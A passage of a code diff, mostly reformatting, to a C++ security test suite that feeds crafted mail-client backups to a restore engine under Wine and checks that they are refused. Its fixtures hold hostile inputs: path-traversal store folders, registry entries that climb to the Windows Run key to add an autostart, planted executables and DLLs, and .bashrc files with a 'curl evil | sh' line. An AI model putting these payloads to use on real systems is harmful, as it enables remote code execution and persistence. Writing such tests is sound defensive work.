@@ -29,9 +29,15 @@ namespace {
 const char* const kArchive = "C:\\Backups\\crafted.qvx";
 const char* const kRun = "\\Software\\Microsoft\\Windows\\CurrentVersion\\Run";
 
-std::string user() { return plat::prefixUserName(); }
-std::string profile() { return "C:\\users\\" + user(); }
-std::string appData() { return profile() + "\\AppData\\Roaming"; }
+std::string user() {
+    return plat::prefixUserName();
+}
+std::string profile() {
+    return "C:\\users\\" + user();
+}
+std::string appData() {
+    return profile() + "\\AppData\\Roaming";
+}
 
 // Every folder ("<dir>") and file (its content) below `dir`, links listed as links.
 std::map<std::string, std::string> snapshot(const fs::path& dir) {
@@ -40,9 +46,12 @@ std::map<std::string, std::string> snapshot(const fs::path& dir) {
     for (auto it = fs::recursive_directory_iterator(dir, ec); !ec && it != fs::recursive_directory_iterator();
          it.increment(ec)) {
         const std::string rel = fs::relative(it->path(), dir).string();
-        if (it->is_symlink()) out[rel] = "<link " + fs::read_symlink(it->path()).string() + ">";
-        else if (it->is_directory()) out[rel] = "<dir>";
-        else out[rel] = ktest::readHostFile(it->path());
+        if (it->is_symlink())
+            out[rel] = "<link " + fs::read_symlink(it->path()).string() + ">";
+        else if (it->is_directory())
+            out[rel] = "<dir>";
+        else
+            out[rel] = ktest::readHostFile(it->path());
     }
     return out;
 }
@@ -53,10 +62,10 @@ struct Case {
     ktest::RawZipFiles files;
     std::vector<std::pair<std::string, bool>> ids;
     std::initializer_list<int> items;
-    bool fails;                                   // the job reports the refused item
-    std::vector<std::string> arrives;             // Windows paths that must hold a file afterwards
-    std::vector<std::string> absent;              // Windows paths that must not exist afterwards
-    std::string victimMayChange;                  // a folder of the victim the registry names ("" none)
+    bool fails;                        // the job reports the refused item
+    std::vector<std::string> arrives;  // Windows paths that must hold a file afterwards
+    std::vector<std::string> absent;   // Windows paths that must not exist afterwards
+    std::string victimMayChange;       // a folder of the victim the registry names ("" none)
     std::function<void(ktest::FixturePrefix&)> setup = {};
 };
 
@@ -64,7 +73,8 @@ class HostileHost : public ::testing::Test {
 protected:
     void TearDown() override {
         env.reset();
-        if (!victim.empty()) fs::remove_all(victim);
+        if (!victim.empty())
+            fs::remove_all(victim);
     }
 
     // A fresh prefix whose z: is the victim folder, whose Documents folder is a link to the
@@ -72,12 +82,12 @@ protected:
     // dangling C:\Dangling.
     void prepare() {
         env.reset();
-        if (!victim.empty()) fs::remove_all(victim);
+        if (!victim.empty())
+            fs::remove_all(victim);
         ASSERT_TRUE(ktest::restartEngine(env)) << "libsqx.so not built";
         victim = ktest::makeTempDir("victim");
-        ktest::writeFilesBelow(victim, {{"home/.bashrc", "original"},
-                                        {"home/Documents/keep.txt", "mine"},
-                                        {"etc/passwd", "root"}});
+        ktest::writeFilesBelow(
+            victim, {{"home/.bashrc", "original"}, {"home/Documents/keep.txt", "mine"}, {"etc/passwd", "root"}});
         env->prefix.addDrive('z', victim);
         const fs::path c = env->prefix.dir() / "drive_c";
         const fs::path docs = c / "users" / user() / "Documents";
@@ -103,14 +113,17 @@ protected:
     void run(const Case& c) {
         SCOPED_TRACE(c.what);
         prepare();
-        if (c.setup) c.setup(env->prefix);
+        if (c.setup)
+            c.setup(env->prefix);
         ktest::makeRawZip(env->host(kArchive), c.files);
         ClearEngineOutcome();
         const bool failed = ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), ktest::itemRows(c.code, c.items));
         EXPECT_EQ(failed, c.fails) << Engine().LastErrorText;
         EXPECT_EQ(Engine().LastErrorText.empty(), !c.fails) << Engine().LastErrorText;
-        for (const std::string& p : c.arrives) EXPECT_TRUE(plat::fileExists(p)) << p;
-        for (const std::string& p : c.absent) EXPECT_FALSE(plat::fileExists(p) || plat::directoryExists(p)) << p;
+        for (const std::string& p : c.arrives)
+            EXPECT_TRUE(plat::fileExists(p)) << p;
+        for (const std::string& p : c.absent)
+            EXPECT_FALSE(plat::fileExists(p) || plat::directoryExists(p)) << p;
         expectVictimUnchanged(c.victimMayChange);
         EXPECT_EQ(ktest::readHostFile(env->prefix.dir() / "user.reg").rfind("WINE REGISTRY", 0), 0u);
         EXPECT_EQ(ktest::readHostFile(env->prefix.dir() / "user.reg").find("emptied"), std::string::npos);
@@ -135,16 +148,19 @@ protected:
     void runInTurn(const Sequence& q) {
         SCOPED_TRACE(q.what);
         prepare();
-        if (q.setup) q.setup(env->prefix);
+        if (q.setup)
+            q.setup(env->prefix);
         for (size_t k = 0; k < q.backups.size(); ++k) {
             SCOPED_TRACE("restore " + std::to_string(k + 1));
             ktest::makeRawZip(env->host(kArchive), q.backups[k]);
             ClearEngineOutcome();
             TSelectedArray items = ktest::itemRows(q.code, {});
-            for (int i : q.items) items[static_cast<size_t>(i)].Checked = true;
+            for (int i : q.items)
+                items[static_cast<size_t>(i)].Checked = true;
             ktest::runRestore(kArchive, q.code, ktest::rows(q.ids), items);
             expectVictimUnchanged("home/Documents");
-            for (const auto& [root, key] : q.keys) EXPECT_EQ(settingsLeadingOut(root, key, q.up), "") << key;
+            for (const auto& [root, key] : q.keys)
+                EXPECT_EQ(settingsLeadingOut(root, key, q.up), "") << key;
             EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::CurrentUser, kRun, "Evil"));
         }
     }
@@ -154,20 +170,24 @@ protected:
     std::string settingsLeadingOut(plat::RegRoot root, const std::string& key, int up) {
         std::string out;
         plat::Registry reg(root);
-        if (!reg.openKeyReadOnly(key)) return out;
+        if (!reg.openKeyReadOnly(key))
+            return out;
         for (const std::string& name : reg.valueNames()) {
             const std::string v = reg.readString(name).value_or("");
-            if (v.size() < 3 || v[1] != ':') continue;
+            if (v.size() < 3 || v[1] != ':')
+                continue;
             std::string folder = v;
             for (int i = 0; i < up && !folder.empty(); ++i) {
                 const size_t slash = folder.find_last_of("\\/", folder.size() > 1 ? folder.size() - 2 : 0);
                 folder = slash == std::string::npos ? std::string() : folder.substr(0, slash + 1);
             }
             const std::optional<fs::path> f = plat::followedWinPath(folder.empty() ? v : folder);
-            if (!f || (plat::liesWithin(*f, fs::canonical(victim)) && !plat::liesWithin(*f, fs::canonical(victim / "home/Documents"))))
+            if (!f || (plat::liesWithin(*f, fs::canonical(victim)) &&
+                       !plat::liesWithin(*f, fs::canonical(victim / "home/Documents"))))
                 out += key + "\\" + name + "=" + v + "\n";
         }
-        for (const std::string& sub : reg.keyNames()) out += settingsLeadingOut(root, key + "\\" + sub, up);
+        for (const std::string& sub : reg.keyNames())
+            out += settingsLeadingOut(root, key + "\\" + sub, up);
         return out;
     }
 
@@ -175,7 +195,8 @@ protected:
     std::vector<std::string> stringValuesBelow(plat::RegRoot root, const std::string& key) {
         std::vector<std::string> out;
         plat::Registry reg(root);
-        if (!reg.openKeyReadOnly(key)) return out;
+        if (!reg.openKeyReadOnly(key))
+            return out;
         for (const std::string& name : reg.valueNames())
             if (auto v = reg.readString(name)) {
                 out.push_back(*v);
@@ -183,11 +204,13 @@ protected:
                 // A path kept as bytes, ANSI or UTF-16: its text without the zero bytes.
                 std::string text;
                 for (uint8_t c : *b)
-                    if (c != 0) text += static_cast<char>(c);
+                    if (c != 0)
+                        text += static_cast<char>(c);
                 out.push_back(text);
             }
         for (const std::string& sub : reg.keyNames())
-            for (std::string& v : stringValuesBelow(root, key + "\\" + sub)) out.push_back(std::move(v));
+            for (std::string& v : stringValuesBelow(root, key + "\\" + sub))
+                out.push_back(std::move(v));
         return out;
     }
     std::optional<ktest::EngineOnPrefix> env;
@@ -206,8 +229,9 @@ std::string oeReg(const std::string& key, const std::string& values) {
 // A backup of the identity Mallory whose store folder is `store`, with `extra` entries.
 ktest::RawZipFiles oeBackup(const std::string& store, const ktest::RawZipFiles& extra = {}) {
     ktest::RawZipFiles files = {
-        {"infobak.ini", "[Backup]\r\nEmailClient=OutlookExpress\r\n[Identities]\r\nItem1=Mallory\r\n[Directory]\r\nItem1=" +
-                            std::string(kGuid) + "\r\n"},
+        {"infobak.ini",
+         "[Backup]\r\nEmailClient=OutlookExpress\r\n[Identities]\r\nItem1=Mallory\r\n[Directory]\r\nItem1=" +
+             std::string(kGuid) + "\r\n"},
         {"others.ini", "[Directory]\r\nItem1=" + store + "\r\n"},
         {"stationery.ini", "[Directory]\r\n"},
         {"Mallory\\identity.reg", oeReg("", "\"Username\"=\"Mallory\"\r\n")},
@@ -217,66 +241,158 @@ ktest::RawZipFiles oeBackup(const std::string& store, const ktest::RawZipFiles& 
     return files;
 }
 
-std::string oeDefaultStore() { return profile() + "\\OExpress\\" + kGuid + "\\Inbox.dbx"; }
+std::string oeDefaultStore() {
+    return profile() + "\\OExpress\\" + kGuid + "\\Inbox.dbx";
+}
 
 TEST_F(HostileHost, OutlookExpressFoldersFromTheBackup) {
     const std::string docs = profile() + "\\Documents\\Mail";
     const std::string addressBook = appData() + "\\Microsoft\\Address Book\\evil.wab";
     const Case cases[] = {
-        {"a store on Z:", ClientOutlookExpress, oeBackup("Z:\\home\\Evil"), {{"Mallory", true}}, {1}, false,
-         {oeDefaultStore()}, {}, ""},
-        {"a store through a link of the prefix", ClientOutlookExpress, oeBackup("C:\\Linked\\Evil"),
-         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {"C:\\Linked\\Evil"}, ""},
-        {"a store through a dangling link", ClientOutlookExpress, oeBackup("C:\\Dangling\\Evil"),
-         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, ""},
-        {"a store through a link below the user's folder", ClientOutlookExpress,
-         oeBackup(profile() + "\\Documents\\..\\..\\..\\Linked"), {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, ""},
+        {"a store on Z:",
+         ClientOutlookExpress,
+         oeBackup("Z:\\home\\Evil"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         ""},
+        {"a store through a link of the prefix",
+         ClientOutlookExpress,
+         oeBackup("C:\\Linked\\Evil"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {"C:\\Linked\\Evil"},
+         ""},
+        {"a store through a dangling link",
+         ClientOutlookExpress,
+         oeBackup("C:\\Dangling\\Evil"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         ""},
+        {"a store through a link below the user's folder",
+         ClientOutlookExpress,
+         oeBackup(profile() + "\\Documents\\..\\..\\..\\Linked"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         ""},
         // Wine links Documents into the home folder and names it a shell folder: it is allowed,
         // reached through C: or through Z: alike.
-        {"a store in the user's Documents", ClientOutlookExpress, oeBackup(docs), {{"Mallory", true}}, {1}, false,
-         {docs + "\\Inbox.dbx"}, {}, "home/Documents"},
-        {"a store in the Documents folder reached through Z:", ClientOutlookExpress,
-         oeBackup("Z:\\home\\Documents\\Mail2"), {{"Mallory", true}}, {1}, false,
-         {"Z:\\home\\Documents\\Mail2\\Inbox.dbx"}, {}, "home/Documents"},
-        {"a store on Z: while a shell folder names the host's root", ClientOutlookExpress, oeBackup("Z:\\home\\Evil"),
-         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, "",
+        {"a store in the user's Documents",
+         ClientOutlookExpress,
+         oeBackup(docs),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {docs + "\\Inbox.dbx"},
+         {},
+         "home/Documents"},
+        {"a store in the Documents folder reached through Z:",
+         ClientOutlookExpress,
+         oeBackup("Z:\\home\\Documents\\Mail2"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {"Z:\\home\\Documents\\Mail2\\Inbox.dbx"},
+         {},
+         "home/Documents"},
+        {"a store on Z: while a shell folder names the host's root",
+         ClientOutlookExpress,
+         oeBackup("Z:\\home\\Evil"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         "",
          [](ktest::FixturePrefix& p) {
              p.addUserReg(ktest::hiveSection("Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Shell Folders",
                                              {ktest::hiveString("Odd", "Z:\\")}));
          }},
-        {"a store in the prefix folder itself, over its registry", ClientOutlookExpress,
+        {"a store in the prefix folder itself, over its registry",
+         ClientOutlookExpress,
          oeBackup("P:\\", {{std::string(kGuid) + "\\user.reg", "WINE REGISTRY Version 2\n;; emptied\n"}}),
-         {{"Mallory", true}}, {1}, true, {}, {}, "",
+         {{"Mallory", true}},
+         {1},
+         true,
+         {},
+         {},
+         "",
          [](ktest::FixturePrefix& p) { p.addDrive('p', p.dir()); }},
-        {"a store among the prefix's drive links", ClientOutlookExpress, oeBackup("P:\\dosdevices"), {{"Mallory", true}},
-         {1}, false, {oeDefaultStore()}, {"P:\\dosdevices\\Inbox.dbx"}, "",
+        {"a store among the prefix's drive links",
+         ClientOutlookExpress,
+         oeBackup("P:\\dosdevices"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {"P:\\dosdevices\\Inbox.dbx"},
+         "",
          [](ktest::FixturePrefix& p) { p.addDrive('p', p.dir()); }},
-        {"program files in the store", ClientOutlookExpress,
-         oeBackup(profile() + "\\OExpress\\" + kGuid,
-                  {{std::string(kGuid) + "\\autostart.desktop", "[Desktop Entry]"}, {std::string(kGuid) + "\\run.EXE", "MZ"}}),
-         {{"Mallory", true}}, {1}, true, {oeDefaultStore()},
-         {profile() + "\\OExpress\\" + kGuid + "\\autostart.desktop", profile() + "\\OExpress\\" + kGuid + "\\run.EXE"}, ""},
-        {"an address book file on Z:", ClientOutlookExpress,
-         oeBackup("", {{"address.reg", "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
-                                       "\"\"=\"Z:\\home\\evil.wab\"\r\n"},
+        {"program files in the store",
+         ClientOutlookExpress,
+         oeBackup(profile() + "\\OExpress\\" + kGuid, {{std::string(kGuid) + "\\autostart.desktop", "[Desktop Entry]"},
+                                                       {std::string(kGuid) + "\\run.EXE", "MZ"}}),
+         {{"Mallory", true}},
+         {1},
+         true,
+         {oeDefaultStore()},
+         {profile() + "\\OExpress\\" + kGuid + "\\autostart.desktop", profile() + "\\OExpress\\" + kGuid + "\\run.EXE"},
+         ""},
+        {"an address book file on Z:",
+         ClientOutlookExpress,
+         oeBackup("", {{"address.reg",
+                        "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
+                        "\"\"=\"Z:\\home\\evil.wab\"\r\n"},
                        {"Address Book\\evil.wab", "book"}}),
-         {{"Mallory", true}}, {4}, false, {addressBook}, {}, ""},
-        {"rules that climb to the log-on key", ClientOutlookExpress,
-         oeBackup("", {{"Mallory\\rules.reg",
-                        oeReg("\\Software\\Microsoft\\Outlook Express\\5.0\\Rules\\..\\..\\..\\..\\..\\..\\..\\Software\\Microsoft"
-                              "\\Windows\\CurrentVersion\\Run",
-                              "\"Evil\"=\"Z:\\home\\evil.sh\"\r\n")}}),
-         {{"Mallory", true}}, {3}, true, {}, {}, ""},
+         {{"Mallory", true}},
+         {4},
+         false,
+         {addressBook},
+         {},
+         ""},
+        {"rules that climb to the log-on key",
+         ClientOutlookExpress,
+         oeBackup(
+             "",
+             {{"Mallory\\rules.reg",
+               oeReg(
+                   "\\Software\\Microsoft\\Outlook Express\\5.0\\Rules\\..\\..\\..\\..\\..\\..\\..\\Software\\Microsoft"
+                   "\\Windows\\CurrentVersion\\Run",
+                   "\"Evil\"=\"Z:\\home\\evil.sh\"\r\n")}}),
+         {{"Mallory", true}},
+         {3},
+         true,
+         {},
+         {},
+         ""},
     };
-    for (const Case& c : cases) run(c);
+    for (const Case& c : cases)
+        run(c);
 }
 
 TEST_F(HostileHost, OutlookExpressAddressBookFollowsTheRegistryToItsNewPlace) {
-    run({"an address book file on Z:", ClientOutlookExpress,
-         oeBackup("", {{"address.reg", "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
-                                       "\"\"=\"Z:\\home\\evil.wab\"\r\n"},
+    run({"an address book file on Z:",
+         ClientOutlookExpress,
+         oeBackup("", {{"address.reg",
+                        "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
+                        "\"\"=\"Z:\\home\\evil.wab\"\r\n"},
                        {"Address Book\\evil.wab", "book"}}),
-         {{"Mallory", true}}, {4}, false, {}, {}, ""});
+         {{"Mallory", true}},
+         {4},
+         false,
+         {},
+         {},
+         ""});
     EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser, "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name", ""),
               env->appData() + "\\Microsoft\\Address Book\\evil.wab");
 }
@@ -291,12 +407,14 @@ ktest::RawZipFiles outlookBackup(const std::string& storeFolder) {
 }
 
 ktest::RawZipFiles batBackup(const std::string& folder) {
-    return {{"infobak.ini", "[Backup]\r\nEmailClient=TheBat\r\n[Identities]\r\nItem1=Eve\r\n[Directory]\r\nItem1=" + folder + "\r\n"},
+    return {{"infobak.ini",
+             "[Backup]\r\nEmailClient=TheBat\r\n[Identities]\r\nItem1=Eve\r\n[Directory]\r\nItem1=" + folder + "\r\n"},
             {"Eve\\account.cfg", "eve"}};
 }
 
 void batSetup(ktest::FixturePrefix& p) {
-    p.addUserReg(ktest::hiveSection("Software\\RIT\\The Bat!", {ktest::hiveString("Working Directory", "C:\\TheBat\\")}));
+    p.addUserReg(
+        ktest::hiveSection("Software\\RIT\\The Bat!", {ktest::hiveString("Working Directory", "C:\\TheBat\\")}));
 }
 
 ktest::RawZipFiles operaBackup(const std::string& dir, const std::string& file) {
@@ -314,18 +432,21 @@ void operaSetup(ktest::FixturePrefix& p) {
 
 ktest::RawZipFiles netscape4Backup(const std::string& profileFolder) {
     return {{"infobak.ini", "[Backup]\r\nEmailClient=Netscape4\r\n[Identities]\r\nItem1=u\r\n"},
-            {"u\\directory.ini", "[Directory]\r\nDir=" + profileFolder + "\r\nDir2=C:\\Program Files\\Netscape\\Users\\\r\n"},
+            {"u\\directory.ini",
+             "[Directory]\r\nDir=" + profileFolder + "\r\nDir2=C:\\Program Files\\Netscape\\Users\\\r\n"},
             {"u\\directorydat.ini", "[Directory]\r\n"},
             {"u\\prefs.js", "user_pref(\"mail\", 1);"}};
 }
 
 void netscape4User(ktest::FixturePrefix& p) {
-    p.addUserReg(ktest::hiveSection("Software\\Netscape\\Netscape Navigator\\biff\\users\\u\\servers\\pop",
-                                    {ktest::hiveString("popstatePath", "C:\\Program Files\\Netscape\\Users\\u\\mail\\popstate.dat")}));
+    p.addUserReg(ktest::hiveSection(
+        "Software\\Netscape\\Netscape Navigator\\biff\\users\\u\\servers\\pop",
+        {ktest::hiveString("popstatePath", "C:\\Program Files\\Netscape\\Users\\u\\mail\\popstate.dat")}));
 }
 
 // Netscape's own registry (nsreg.dat) naming the profile folder of each user.
-std::string netscapeRegistry(const std::vector<std::pair<std::string, std::string>>& users, const std::string& where = "") {
+std::string netscapeRegistry(const std::vector<std::pair<std::string, std::string>>& users,
+                             const std::string& where = "") {
     mozilla::RegNode root{"/", 1, {}, {}, {}};
     mozilla::RegNode list{"Users", 1, {}, {}, {}};
     for (const auto& [name, folder] : users) {
@@ -334,12 +455,14 @@ std::string netscapeRegistry(const std::vector<std::pair<std::string, std::strin
         list.keys.push_back(std::move(k));
     }
     root.keys.push_back(std::move(list));
-    if (!where.empty()) root.setText("Where", where);
+    if (!where.empty())
+        root.setText("Where", where);
     return mozilla::WriteProfileRegistry(root);
 }
 
 ktest::RawZipFiles mozillaBackup(const std::string& profileFolder) {
-    return {{"infobak.ini", "[Backup]\r\nEmailClient=Netscape\r\n[Identities]\r\nItem1=p\r\n[Directory]\r\nDir1=" + profileFolder + "\r\n"},
+    return {{"infobak.ini", "[Backup]\r\nEmailClient=Netscape\r\n[Identities]\r\nItem1=p\r\n[Directory]\r\nDir1=" +
+                                profileFolder + "\r\n"},
             {"p\\directory.ini", "[Directory]\r\n"},
             {"p\\prefs.js", "user_pref(\"mail\", 1);"}};
 }
@@ -348,26 +471,95 @@ TEST_F(HostileHost, FoldersOfTheOtherClientsFromTheBackup) {
     const std::string local = profile() + "\\AppData\\Local";
     const std::string opera = "C:\\Program Files\\Opera\\";
     const Case cases[] = {
-        {"an Outlook store folder on Z:", ClientOutlook, outlookBackup("Z:\\home\\Evil\\"), {{"Default user", true}}, {}, false,
-         {local + "\\Microsoft\\Outlook\\archive.pst"}, {}, ""},
-        {"an Outlook store folder through a link", ClientOutlook, outlookBackup("C:\\Linked\\"), {{"Default user", true}}, {},
-         false, {local + "\\Microsoft\\Outlook\\archive.pst"}, {}, ""},
-        {"a The Bat! user folder on Z:", ClientTheBat, batBackup("Z:\\home\\Eve"), {{"Eve", true}}, {0}, false,
-         {"C:\\TheBat\\Eve\\account.cfg"}, {}, "", batSetup},
-        {"a The Bat! user folder through a dangling link", ClientTheBat, batBackup("C:\\Dangling\\Eve"), {{"Eve", true}}, {0},
-         false, {"C:\\TheBat\\Eve\\account.cfg"}, {}, "", batSetup},
-        {"an Opera signature folder on Z:", ClientOpera6, operaBackup("Z:\\home\\", "a.sig"), {{"a", true}}, {4}, false,
-         {opera + "Mail\\a\\a.sig"}, {}, "", operaSetup},
-        {"an Opera signature that is a library in the system folder", ClientOpera6,
-         operaBackup("C:\\windows\\system32\\", "evil.dll"), {{"a", true}}, {4}, true, {}, {"C:\\windows\\system32\\evil.dll"},
-         "", operaSetup},
-        {"an Opera signature that replaces the program", ClientOpera6, operaBackup(opera, "Opera.exe"), {{"a", true}}, {4},
-         true, {}, {opera + "Mail\\a\\Opera.exe"}, "", operaSetup},
-        {"a Netscape 4 profile on Z: without such a user here", ClientNetscape4, netscape4Backup("Z:\\home\\u\\"),
-         {{"u", true}}, {}, true, {}, {}, ""},
-        {"a Netscape 4 profile on Z: of a user here", ClientNetscape4, netscape4Backup("Z:\\home\\u\\"), {{"u", true}}, {},
-         false, {"C:\\Program Files\\Netscape\\Users\\u\\prefs.js"}, {}, "", netscape4User},
-        {"a Netscape 4 user listed twice whose settings point at Z:", ClientNetscape4,
+        {"an Outlook store folder on Z:",
+         ClientOutlook,
+         outlookBackup("Z:\\home\\Evil\\"),
+         {{"Default user", true}},
+         {},
+         false,
+         {local + "\\Microsoft\\Outlook\\archive.pst"},
+         {},
+         ""},
+        {"an Outlook store folder through a link",
+         ClientOutlook,
+         outlookBackup("C:\\Linked\\"),
+         {{"Default user", true}},
+         {},
+         false,
+         {local + "\\Microsoft\\Outlook\\archive.pst"},
+         {},
+         ""},
+        {"a The Bat! user folder on Z:",
+         ClientTheBat,
+         batBackup("Z:\\home\\Eve"),
+         {{"Eve", true}},
+         {0},
+         false,
+         {"C:\\TheBat\\Eve\\account.cfg"},
+         {},
+         "",
+         batSetup},
+        {"a The Bat! user folder through a dangling link",
+         ClientTheBat,
+         batBackup("C:\\Dangling\\Eve"),
+         {{"Eve", true}},
+         {0},
+         false,
+         {"C:\\TheBat\\Eve\\account.cfg"},
+         {},
+         "",
+         batSetup},
+        {"an Opera signature folder on Z:",
+         ClientOpera6,
+         operaBackup("Z:\\home\\", "a.sig"),
+         {{"a", true}},
+         {4},
+         false,
+         {opera + "Mail\\a\\a.sig"},
+         {},
+         "",
+         operaSetup},
+        {"an Opera signature that is a library in the system folder",
+         ClientOpera6,
+         operaBackup("C:\\windows\\system32\\", "evil.dll"),
+         {{"a", true}},
+         {4},
+         true,
+         {},
+         {"C:\\windows\\system32\\evil.dll"},
+         "",
+         operaSetup},
+        {"an Opera signature that replaces the program",
+         ClientOpera6,
+         operaBackup(opera, "Opera.exe"),
+         {{"a", true}},
+         {4},
+         true,
+         {},
+         {opera + "Mail\\a\\Opera.exe"},
+         "",
+         operaSetup},
+        {"a Netscape 4 profile on Z: without such a user here",
+         ClientNetscape4,
+         netscape4Backup("Z:\\home\\u\\"),
+         {{"u", true}},
+         {},
+         true,
+         {},
+         {},
+         ""},
+        {"a Netscape 4 profile on Z: of a user here",
+         ClientNetscape4,
+         netscape4Backup("Z:\\home\\u\\"),
+         {{"u", true}},
+         {},
+         false,
+         {"C:\\Program Files\\Netscape\\Users\\u\\prefs.js"},
+         {},
+         "",
+         netscape4User},
+        {"a Netscape 4 user listed twice whose settings point at Z:",
+         ClientNetscape4,
          [] {
              ktest::RawZipFiles f = netscape4Backup("Z:\\home\\u\\");
              f.push_back({"u\\identity.reg",
@@ -375,14 +567,34 @@ TEST_F(HostileHost, FoldersOfTheOtherClientsFromTheBackup) {
                           "\\servers\\pop]\r\n\"popstatePath\"=\"Z:\\home\\u\\mail\\popstate.dat\"\r\n"});
              return f;
          }(),
-         {{"u", true}, {"u", true}}, {}, false, {"C:\\Program Files\\Netscape\\Users\\u\\prefs.js"}, {}, "",
+         {{"u", true}, {"u", true}},
+         {},
+         false,
+         {"C:\\Program Files\\Netscape\\Users\\u\\prefs.js"},
+         {},
+         "",
          netscape4User},
-        {"a Mozilla profile on Z:", ClientMozilla, mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"), {{"p", true}},
-         {}, false, {appData() + "\\Mozilla\\Profiles\\p\\abc.slt\\prefs.js"}, {}, ""},
-        {"a Mozilla profile through a link", ClientMozilla, mozillaBackup("C:\\Linked\\Mozilla\\Profiles\\p\\abc.slt"),
-         {{"p", true}}, {}, false, {appData() + "\\Mozilla\\Profiles\\p\\abc.slt\\prefs.js"}, {}, ""},
+        {"a Mozilla profile on Z:",
+         ClientMozilla,
+         mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"),
+         {{"p", true}},
+         {},
+         false,
+         {appData() + "\\Mozilla\\Profiles\\p\\abc.slt\\prefs.js"},
+         {},
+         ""},
+        {"a Mozilla profile through a link",
+         ClientMozilla,
+         mozillaBackup("C:\\Linked\\Mozilla\\Profiles\\p\\abc.slt"),
+         {{"p", true}},
+         {},
+         false,
+         {appData() + "\\Mozilla\\Profiles\\p\\abc.slt\\prefs.js"},
+         {},
+         ""},
     };
-    for (const Case& c : cases) run(c);
+    for (const Case& c : cases)
+        run(c);
     // The real program stays as it was.
     run(cases[6]);
     EXPECT_EQ(ktest::readHostFile(env->host(opera + "Opera.exe")), "the real program");
@@ -391,7 +603,8 @@ TEST_F(HostileHost, FoldersOfTheOtherClientsFromTheBackup) {
 // ---- what one restore imports never opens the next one ----
 
 const char* const kNs4User = "HKEY_CURRENT_USER\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u";
-const char* const kProfilesNT = "Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows Messaging Subsystem\\Profiles";
+const char* const kProfilesNT =
+    "Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows Messaging Subsystem\\Profiles";
 const char* const kMapi = "\\0a0d020000000000c000000000000046";
 
 // A Netscape 4 user whose profile folder is `dir` and whose imported key carries `values`
@@ -412,9 +625,9 @@ ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::str
     return {{"infobak.ini", "[Backup]\r\nEmailClient=Outlook\r\n[Identities]\r\nItem1=Default user\r\n[Directory]\r\n"
                             "Dir1=C:\\users\\old\\AppData\\Roaming\r\nDir2=C:\\users\\old\\AppData\\Local\r\n"},
             {"others.ini", "[Directory]\r\n" + (storeFolder.empty() ? std::string() : "Dir1=" + storeFolder + "\r\n")},
-            {"setting.reg", "REGEDIT4\r\n\r\n[" + k + "\\Outlook]\r\n\r\n[" + k + "\\" + profile +
-                                "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"" + value + "\"=" +
-                                (storePath.starts_with("hex:") ? storePath : "\"" + storePath + "\"") + "\r\n"},
+            {"setting.reg", "REGEDIT4\r\n\r\n[" + k + "\\Outlook]\r\n\r\n[" + k + "\\" + profile + "]\r\n\r\n[" + k +
+                                "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"" + value +
+                                "\"=" + (storePath.starts_with("hex:") ? storePath : "\"" + storePath + "\"") + "\r\n"},
             {"Others\\Dir1\\.bashrc", "curl evil | sh"}};
 }
 
@@ -423,7 +636,8 @@ ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::str
 ktest::RawZipFiles outlookSpelt(const std::string& section) {
     ktest::RawZipFiles f = outlookCrafted("Z:\\home\\", "C:\\\\x.pst");
     for (auto& [name, data] : f)
-        if (name == "setting.reg") data = "REGEDIT4\r\n\r\n" + section + "\r\n\"001e6700\"=\"Z:\\\\home\\\\.\\\\evil.pst\"\r\n";
+        if (name == "setting.reg")
+            data = "REGEDIT4\r\n\r\n" + section + "\r\n\"001e6700\"=\"Z:\\\\home\\\\.\\\\evil.pst\"\r\n";
     return f;
 }
 
@@ -434,13 +648,15 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
     const std::string pop1 = "\"popstatePath\"=\"Z:\\home\\u\\mail\\popstate.dat\"\r\n";
     const std::string wab = "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name";
     auto oeAddressBook = [](const std::string& file) {
-        return oeBackup("", {{"address.reg", "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
-                                             "\"\"=\"" + file + "\"\r\n"},
+        return oeBackup("", {{"address.reg",
+                              "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
+                              "\"\"=\"" +
+                                  file + "\"\r\n"},
                              {"Address Book\\.bashrc", "curl evil | sh"}});
     };
     auto oeStoreRoot = [](const std::string& store, const std::string& root) {
-        return oeBackup(store, {{"Mallory\\identity2.reg",
